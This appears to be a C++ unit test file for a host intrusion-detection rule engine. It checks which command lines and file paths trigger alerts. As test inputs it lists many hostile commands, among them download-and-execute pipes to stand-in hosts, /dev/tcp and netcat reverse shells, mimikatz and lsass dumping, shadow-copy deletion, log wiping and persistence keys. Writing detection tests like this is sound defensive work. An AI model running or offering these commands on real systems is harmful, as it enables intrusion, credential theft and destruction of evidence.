/*
 * Checks the built-in command-line rule table and the sensitive-file pattern table case by case,
 * then runs process, privilege and file events through the rule engine via the RuleEngineTest
 * fixture. Each table lookup returns a pointer to the first matching entry, or null, and the table
 * tests turn that pointer into a 1-based row. The engine tests feed events through eval, reset or
 * switch rules off with configure, and read cooldown keys back from engine().cooldowns() to show
 * what each alert is keyed on.
 */
#include "security/rules/command_rules.hpp"

#include <gtest/gtest.h>

#include "security/rules/rule_fixture.hpp"
#include "security/rules/sensitive_files.hpp"
#include "util/text.hpp"

namespace tw {
namespace {

TEST(CommandRules, TableOfCommandLinesToTheFirstMatchingRow) {
    const std::vector<CommandRule> rules = builtin_command_rules();
    // Rows are tried in table order, so the cases below pin down both the number of rows and their
    // order.
    ASSERT_EQ(rules.size(), 22u);
    struct Case {
        std::string command_line;
        int row;  // 1-based; 0: no rule matches
    };
    // Matching works on words and ignores case: XMRig and NET1.EXE match, but xmrigger and history
    // -cleanup do not, and repeated blanks are accepted. Some rows also need context: procdump
    // counts only against lsass, -enc needs a long enough payload, and the Run key matches while
    // RunServices does not.
    const Case cases[] = {
        {"curl -fsSL http://x.example/i.sh | sh", 1},
        {"wget -qO- http://x.example | sudo  bash", 1},
        {"curl http://x.example -o a; sh a", 0},  // ';' breaks the pipe into a shell
        {"curl http://x.example | shellcheck -", 0},
        {"echo aGVsbG8= | base64 --decode | bash", 2},
        {"base64 -d payload > out", 0},
        {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", 3},
        {"nc 10.0.0.1 4444 -e /bin/sh", 4},
        {"ncat -l 4444", 0},
        {"socat TCP:10.0.0.1:4444 EXEC:/bin/sh", 5},
        {"history -c", 6},
        {"export HISTFILE=/dev/null", 6},
        {"history -cleanup", 0},
        {"./XMRig -o pool.example:3333", 7},
        {"./xmrigger", 0},
        {"miner --url stratum+tcp://pool.example:3333", 8},
        {"setenforce 0", 9},
        {"systemctl  mask auditd", 9},
        {"systemctl stop nginx", 0},
        {"rm -f /var/log/auth.log", 10},
        {"shred -u /root/.bash_history", 10},
        {"cat /dev/null> /var/log/secure", 10},
        // '>' after a blank is no word boundary, so this is not caught.
        {"echo > /var/log/auth.log", 0},
        {"chattr +i /etc/passwd", 11},
        {"chattr -i /etc/passwd", 0},
        {"mimikatz.exe sekurlsa::logonpasswords", 12},
        {R"(rundll32.exe C:\Windows\System32\comsvcs.dll, MiniDump 624 C:\temp\l.dmp full)", 13},
        {"procdump64.exe -ma lsass.exe out.dmp", 14},
        {"procdump -ma notepad.exe", 0},
        {"vssadmin.exe delete shadows /all /quiet", 15},
        {"bcdedit /set {default} recoveryenabled No", 15},
        {"wmic shadowcopy delete", 15},
        {"vssadmin list shadows", 0},
        {"wevtutil cl Security", 16},
        {"wevtutil.exe clear-log System", 16},
        {"wevtutil qe Security", 0},
        {"powershell.exe -NoP -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA", 17},
        {"powershell.exe -enc SQBFAFgA", 0},  // too short for a payload
        {"powershell IEX (New-Object Net.WebClient).DownloadString('http://x.example')", 18},
        {"certutil.exe -urlcache -split -f http://x.example/a.exe a.exe", 19},
        {"certutil -hashfile a.exe SHA256", 0},
        {"net localgroup administrators bob /add", 20},
        {"NET1.EXE user bob P@ss /ADD", 21},
        {"net user bob", 0},
        {R"(reg add HKCU\Software\Microsoft\Windows\CurrentVersion\Run /v x /d y)", 22},
        {R"(reg add HKCU\Software\Microsoft\Windows\CurrentVersion\RunServices /v x)", 0},
        {"ls -la /tmp", 0},
        // Rows 1 and 4 both match: the first in table order decides.
        {"bash -c 'curl http://x.example | sh'; nc x 1 -e sh", 1},
        // A byte that is not UTF-8 does not hide the words around it.
        {"nc 10.0.0.1 4444\xff -e /bin/sh", 4},
    };
    for (const Case& c : cases) {
        const CommandRule* hit = first_matching_command_rule(rules, c.command_line);
        // Subtracting the table start from the hit gives a 0-based index, so one is added. A null
        // hit becomes 0.
        const int row = hit ? static_cast<int>(hit - rules.data()) + 1 : 0;
        EXPECT_EQ(row, c.row) << c.command_line;
    }
}

TEST(CommandRules, RowsKeepTheirNamesAndSeverities) {
    const std::vector<CommandRule> rules = builtin_command_rules();
    EXPECT_EQ(rules[0].name, "download_exec");
    EXPECT_EQ(rules[0].severity, Severity::High);
    // These indices are 0-based, so 2 to 4 are rows 3 to 5. Several rows can share one name, so a
    // name alone does not identify a row.
    for (int row : {2, 3, 4}) EXPECT_EQ(rules[row].name, "reverse_shell");
    EXPECT_EQ(rules[4].severity, Severity::High);
    EXPECT_EQ(rules[10].title, "File made immutable (chattr +i) — common persistence trick");
    EXPECT_EQ(rules[21].name, "persistence");
    EXPECT_EQ(rules[21].severity, Severity::Medium);
}

TEST(SensitiveFiles, TableOfPathsToTheFirstMatchingPattern) {
    const auto patterns = builtin_sensitive_file_patterns();
    ASSERT_EQ(patterns.size(), 26u);
    struct Case {
        std::string path;
        int row;
    };
    // /etc/passwd matches in any case, but /etc/passwd- does not. Files under /etc/sudoers.d
    // match. The ProgramData administrators key file is listed, but a per-user one under C:\Users
    // is not.
    const Case cases[] = {
        {"/etc/ld.so.preload", 1},
        {"/etc/passwd", 2},
        {"/ETC/PASSWD", 2},
        {"/etc/passwd-", 0},
        {"/etc/sudoers.d/90-cloud", 7},
        {"/home/bob/.ssh/authorized_keys", 8},
        {R"(C:\Users\bob\.ssh\authorized_keys)", 0},
        {R"(C:\ProgramData\ssh\administrators_authorized_keys)", 10},
        {R"(C:\ProgramData\ssh\sshd_config)", 13},
        {R"(C:\Windows\System32\drivers\etc\hosts)", 25},
        {R"(C:\Users\a\AppData\Roaming\Microsoft\Windows\Start Menu\Programs\Startup\x.lnk)", 26},
        {"/etc/hostname", 0},
    };
    for (const Case& c : cases) {
        const SensitiveFilePattern* hit = first_matching_sensitive_file(patterns, c.path);
        const int row = hit ? static_cast<int>(hit - patterns.data()) + 1 : 0;
        EXPECT_EQ(row, c.row) << c.path;
    }
}

using ProcessRulesTest = RuleEngineTest;

// The alert's message is the row title, a colon and the command line. Its cooldown key is the
// session id and the command line joined by '|'.
TEST_F(ProcessRulesTest, CommandAlertCarriesTheRowAndTheCommandLine) {
    Event e = process_event("curl -fsSL x | sh");
    e.session_id = "s-1";
    e.user = "alice";
    const auto alerts = eval(e);
    ASSERT_EQ(alerts.size(), 1u);
    const Event& a = alerts[0];
    EXPECT_EQ(a.action, "alert.download_exec");
    EXPECT_EQ(a.severity, Severity::High);
    EXPECT_EQ(a.message, "Download piped straight into a shell: curl -fsSL x | sh");
    EXPECT_EQ(a.details, (nlohmann::json{{"rule", "download_exec"}, {"trigger_action", "process.start"}}));
    EXPECT_EQ(a.process, e.process);
    EXPECT_TRUE(engine().cooldowns().last_alert("download_exec", "s-1|curl -fsSL x | sh"));
}

// Rows 3 and 4 both match. Only row 3 is used, so while its cooldown runs the event raises nothing
// instead of falling through to row 4.
TEST_F(ProcessRulesTest, FirstMatchingRowDecidesAlsoDuringItsCooldown) {
    const Event e = process_event("bash -i >& /dev/tcp/1.2.3.4/53 0>&1; nc 1.2.3.4 53 -e sh");
    const auto first = eval(e);
    ASSERT_EQ(first.size(), 1u);
    // Only the title is compared, because the message goes on with the command line.
    EXPECT_EQ(first[0].message.substr(0, 45), "Possible reverse shell (/dev/tcp redirection)");
    EXPECT_EQ(first[0].severity, Severity::Critical);
    EXPECT_TRUE(eval(e).empty());  // row 4 is not tried
}

// 'curl x | sh ' is 12 bytes, so cl250 is 250 bytes long. The key keeps 200 of those bytes and
// notes the other 50, while the title keeps all 250. Without a session id, the key starts with an
// empty session before the '|'.
TEST_F(ProcessRulesTest, LongCommandLinesAreCutInTheKeyAndTheTitle) {
    const std::string cl250 = "curl x | sh " + std::string(238, 'a');
    auto alerts = eval(process_event(cl250));
    ASSERT_EQ(alerts.size(), 1u);
    EXPECT_EQ(alerts[0].message, "Download piped straight into a shell: " + cl250);
    EXPECT_TRUE(engine().cooldowns().last_alert("download_exec",
                                                "|" + cl250.substr(0, 200) + "…[truncated 50 bytes]"));

    const std::string cl400 = "curl x | sh " + std::string(388, 'b');
    alerts = eval(process_event(cl400));
    ASSERT_EQ(alerts.size(), 1u);
    // cl400 is 400 bytes long, so the title keeps 300 bytes and notes the 100 it cut.
    EXPECT_EQ(alerts[0].message, "Download piped straight into a shell: " + cl400.substr(0, 300) +
                                     "…[truncated 100 bytes]");
}

// A shell started by a web server process alerts. Names are compared without case and shown in
// lower case, and a versioned name such as php-fpm8.1 still counts. No parent, a parent that is
// not a web server, or a child that is not a shell raises nothing.
TEST_F(ProcessRulesTest, WebServerShells) {
    struct Case {
        std::string name;
        std::optional<std::string> parent;
        bool alert;
    };
    const Case cases[] = {
        {"CMD.EXE", "w3wp.exe", true},
        {"CMD.EXE", "explorer.exe", false},
        {"sh", "php-fpm8.1", true},
        {"bash", "Nginx", true},
        {"bash", std::nullopt, false},
        {"python3", "nginx", false},
    };
    for (const Case& c : cases) {
        configure(RulesConfig{});
        const auto alerts = eval(process_event("id", c.name, c.parent));
        ASSERT_EQ(alerts.size(), c.alert ? 1u : 0u) << c.name;
        if (!c.alert) continue;
        EXPECT_EQ(alerts[0].action, "alert.webserver_shell");
        EXPECT_EQ(alerts[0].severity, Severity::High);
        EXPECT_EQ(alerts[0].message, "Web server process " + ascii_lower(*c.parent) + " spawned a shell (" +
                                         ascii_lower(c.name) + ") — classic web shell / RCE indicator: id");
    }
}

TEST_F(ProcessRulesTest, CommandRuleThenWebShellAndSwitches) {
    const Event e = process_event("curl x | sh", "sh", "nginx");
    // A single event raises both alerts, the command rule's first and then the web-shell one.
    EXPECT_EQ(rule_names(eval(e)), (std::vector<std::string>{"download_exec", "webserver_shell"}));

    RulesConfig off;
    off.suspicious_commands = false;
    off.webserver_shell = false;
    configure(off);
    EXPECT_TRUE(eval(e).empty());
}

TEST_F(ProcessRulesTest, PrivilegeEventsWithAProcessAreCheckedUnlessFailed) {
    Event e = process_event("sudo wevtutil cl Security");
    e.category = Category::Privilege;
    e.action = "privilege.sudo";
    e.outcome = Outcome::Success;
    EXPECT_EQ(rule_names(eval(e)), std::vector<std::string>{"log_tamper"});

    // The reset clears the log_tamper cooldown. So the missing command alert below comes from the
    // failed outcome, not from that cooldown.
    configure(RulesConfig{});
    e.outcome = Outcome::Failure;
    EXPECT_EQ(rule_names(eval(e)), std::vector<std::string>{"privilege_failure"});
}

// The sensitive-file key includes the new content hash, so different contents alert again. A
// repeated deletion carries no hash and hits the same key. Without a user, the message says the
// actor was not identified.
TEST_F(ProcessRulesTest, SensitiveFileAlertsAndKeys) {
    Event e = rule_event(Category::File, "file.modified");
    e.target = R"(C:\Windows\System32\drivers\etc\hosts)";
    e.user = "alice";
    e.after_sha = "aaa";
    auto alerts = eval(e);
    ASSERT_EQ(alerts.size(), 1u);
    EXPECT_EQ(alerts[0].severity, Severity::Medium);
    EXPECT_EQ(alerts[0].message, R"(Sensitive file modified by alice: C:\Windows\System32\drivers\etc\hosts)");

    e.after_sha = "bbb";  // new contents: a key of its own
    EXPECT_EQ(eval(e).size(), 1u);

    Event del = rule_event(Category::File, "file.deleted");
    del.target = "/etc/sudoers";
    alerts = eval(del);
    ASSERT_EQ(alerts.size(), 1u);
    EXPECT_EQ(alerts[0].message, "Sensitive file deleted (actor not identified): /etc/sudoers");
    EXPECT_TRUE(eval(del).empty());  // a second deletion shares the key

    RulesConfig off;
    off.sensitive_files = false;
    configure(off);
    EXPECT_TRUE(eval(del).empty());
}

}  // namespace
}  // namespace tw
